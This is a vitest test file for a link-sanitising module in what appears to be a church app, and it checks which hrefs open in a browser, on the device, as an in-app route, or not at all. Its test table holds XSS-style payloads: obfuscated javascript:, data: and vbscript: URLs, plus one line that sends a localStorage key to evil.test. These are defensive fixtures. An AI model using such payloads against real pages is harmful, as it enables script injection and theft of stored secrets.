/*
 * Feeds hrefs to decidirLink, enderecoDoLink and abrirLink and checks what comes out. A table
 * resolves each href against one app address, and a further test changes that address to show that
 * the result depends on it. The same decision backs both the address a link displays and the port
 * that following it calls, so a change to decidirLink can show up in either group.
 */
import { describe, expect, it, vi } from 'vitest';
import { abrirLink, decidirLink, enderecoDoLink, type DecisaoLink, type PortasLink } from './links';

/**
 * The base for relative addresses. Only the part before # counts when deciding whether a link is
 * on the app's own page, so the screen named here plays no part.
 */
const APP = 'http://127.0.0.1:8787/#/app/mensagem';
/**
 * Writes each character as a decimal entity, so j becomes &#106;. When parsed, the first & is the
 * path and the first # opens the fragment, so the path is /& and not the app's own /.
 */
const ENTIDADES = [...'javascript:alert(1)'].map((c) => `&#${c.charCodeAt(0)};`).join('');

const navegador = (url: string): DecisaoLink => ({ tipo: 'navegador', url });
const dispositivo = (url: string): DecisaoLink => ({ tipo: 'dispositivo', url });
const app = (rota: string): DecisaoLink => ({ tipo: 'app', rota });
const desativado: DecisaoLink = { tipo: 'desativado' };

describe('the link decision', () => {
  // The href column is unknown because decidirLink also takes values that are not text, such as 42
  // and null, and disables them. Expected addresses are in the parser's normal form: scheme and
  // host in lower case, the path's case kept, a slash after a bare host. A port other than the
  // scheme's default is part of url.host, so wa.me:8443 does not equal wa.me.
  it.each<[string, unknown, DecisaoLink]>([
    // What the URL parser drops around and inside a scheme turns these into script addresses.
    ['U+0000 before javascript', '\u0000javascript:alert(1)', desativado],
    ['U+0001 before javascript', "\u0001javascript:fetch('http://evil.test/?k='+parent.localStorage.vemtraKey)", desativado],
    ['U+0008 before javascript', '\u0008javascript:alert(1)', desativado],
    ['U+001F before javascript', '\u001fjavascript:alert(1)', desativado],
    ['blanks and controls before javascript', ' \t\u0001 javascript:alert(1)', desativado],
    ['tab inside the scheme', 'java\tscript:alert(1)', desativado],
    ['newline and return inside the scheme', 'java\n\rscript:alert(1)', desativado],
    ['upper case javascript', 'JaVaScRiPt:alert(1)', desativado],
    ['data', 'data:text/html,<script>alert(1)</script>', desativado],
    ['vbscript', 'vbscript:msgbox(1)', desativado],
    ['blob of the app', 'blob:http://127.0.0.1:8787/6f1c2a', desativado],
    ['ftp', 'ftp://arquivos.example.org/boletim.pdf', desativado],
    ['file', 'file:///data/data/app/shared_prefs/x.xml', desativado],
    ['ghttp', 'ghttp://x', desativado],
    ['ghttps', 'ghttps://x', desativado],
    ['ms-appx', 'ms-appx:///www/index.html', desativado],
    ['x-wmapp0', 'x-wmapp0:www/index.html', desativado],
    ['an unknown scheme', 'intent://scan/#Intent;scheme=zxing;end', desativado],
    ['a bare fragment', '#', desativado],
    ["an anchor of the app's page", '#topo', desativado],
    ['empty', '', desativado],
    ['only blanks and controls', ' \u0001\t ', desativado],
    ['not a text', 42, desativado],
    ['null', null, desativado],
    // Entities mean nothing outside markup: to the parser this is a path of the app's origin, never a script.
    ['HTML entities of javascript', ENTIDADES, navegador(new URL(ENTIDADES, APP).href)],
    ['https', 'https://igreja.example.org/culto', navegador('https://igreja.example.org/culto')],
    ['http with blanks around', '  http://igreja.example.org ', navegador('http://igreja.example.org/')],
    ['upper-case scheme behind a control', '\u0001HTTPS://Igreja.Example.org/X', navegador('https://igreja.example.org/X')],
    ['scheme-relative', '//outro.example.org/p', navegador('http://outro.example.org/p')],
    ['relative path', 'sistema/public/download/boletim.pdf', navegador('http://127.0.0.1:8787/sistema/public/download/boletim.pdf')],
    ['mailto', 'mailto:secretaria@igreja.example.org', dispositivo('mailto:secretaria@igreja.example.org')],
    ['upper-case tel with a blank', ' TEL:+551132145500', dispositivo('tel:+551132145500')],
    ['a WhatsApp conversation', 'https://wa.me/5511987654321?text=Ol%C3%A1', dispositivo('https://wa.me/5511987654321?text=Ol%C3%A1')],
    ['a WhatsApp conversation, upper case behind a control', '\u0001HTTPS://WA.ME/5511987654321', dispositivo('https://wa.me/5511987654321')],
    // Only the conversation address itself: WhatsApp's plain web pages and look-alikes stay web pages.
    ['WhatsApp over http', 'http://wa.me/5511987654321', navegador('http://wa.me/5511987654321')],
    ['a look-alike host', 'https://wa.me.example.org/5511987654321', navegador('https://wa.me.example.org/5511987654321')],
    ['WhatsApp on another port', 'https://wa.me:8443/5511987654321', navegador('https://wa.me:8443/5511987654321')],
    ["WhatsApp's web site", 'https://www.whatsapp.com/', navegador('https://www.whatsapp.com/')],
    ["the app's own screen", '#/app/dados', app('/app/dados')],
    ["the app's own screen, spelled out in full", 'http://127.0.0.1:8787/#/app/aniversariantes', app('/app/aniversariantes')],
  ])('%s', (_caso, href, decisao) => {
    expect(decidirLink(href, APP)).toEqual(decisao);
  });

  it("the app's screens are the app's only where the app runs: in a phone's web view too, elsewhere a web page", () => {
    // Both addresses are equal once the fragment is removed, and that comparison comes before the
    // scheme checks, so the capacitor scheme does not disable the link.
    expect(decidirLink('#/app/dados', 'capacitor://localhost/#/app/inicio')).toEqual(app('/app/dados'));
    // Here the app runs at /index.html and the link names /, so the two differ even without
    // fragments and the https rule applies.
    expect(decidirLink('https://localhost/#/app/dados', 'https://localhost/index.html#/app/inicio')).toEqual(
      navegador('https://localhost/#/app/dados'),
    );
    // The iOS shell's own scheme is no web page: a relative address there leads nowhere.
    expect(decidirLink('pagina.html', 'capacitor://localhost/#/app/inicio')).toEqual(desativado);
  });

  it('shown links carry the address the decision follows, disabled ones none', () => {
    // With no app address given, the running page's location is the base. The control character is
    // dropped and the parser adds the final slash.
    expect(enderecoDoLink('\u0001https://igreja.example.org')).toBe('https://igreja.example.org/');
    expect(enderecoDoLink('#/app/dados')).toBe('#/app/dados');
    expect(enderecoDoLink('\u0001javascript:alert(1)')).toBeUndefined();
  });
});

describe('following a link', () => {
  it('each decision goes to its own port, and a disabled link to none', () => {
    const portas: PortasLink = {
      inAppBrowser: { open: vi.fn(() => ({ close: () => undefined })) },
      abrirNoDispositivo: vi.fn(),
      navegar: vi.fn(),
    };
    // One web page, two addresses for the device, one screen and two disabled links; the script
    // and file addresses must leave no call behind.
    for (const href of ['https://igreja.example.org/', 'tel:1132145500', 'https://wa.me/5511987654321', '#/app/dados', '\u0001javascript:alert(1)', 'file:///etc/hosts']) {
      abrirLink(href, portas);
    }
    // Comparing the complete call list checks the arguments and also that no other href reached
    // this port.
    expect(vi.mocked(portas.inAppBrowser.open).mock.calls).toEqual([['https://igreja.example.org/']]);
    expect(vi.mocked(portas.abrirNoDispositivo).mock.calls).toEqual([['tel:1132145500'], ['https://wa.me/5511987654321']]);
    // The route arrives without its #, which decidirLink cuts off the fragment.
    expect(vi.mocked(portas.navegar).mock.calls).toEqual([['/app/dados']]);
  });
});
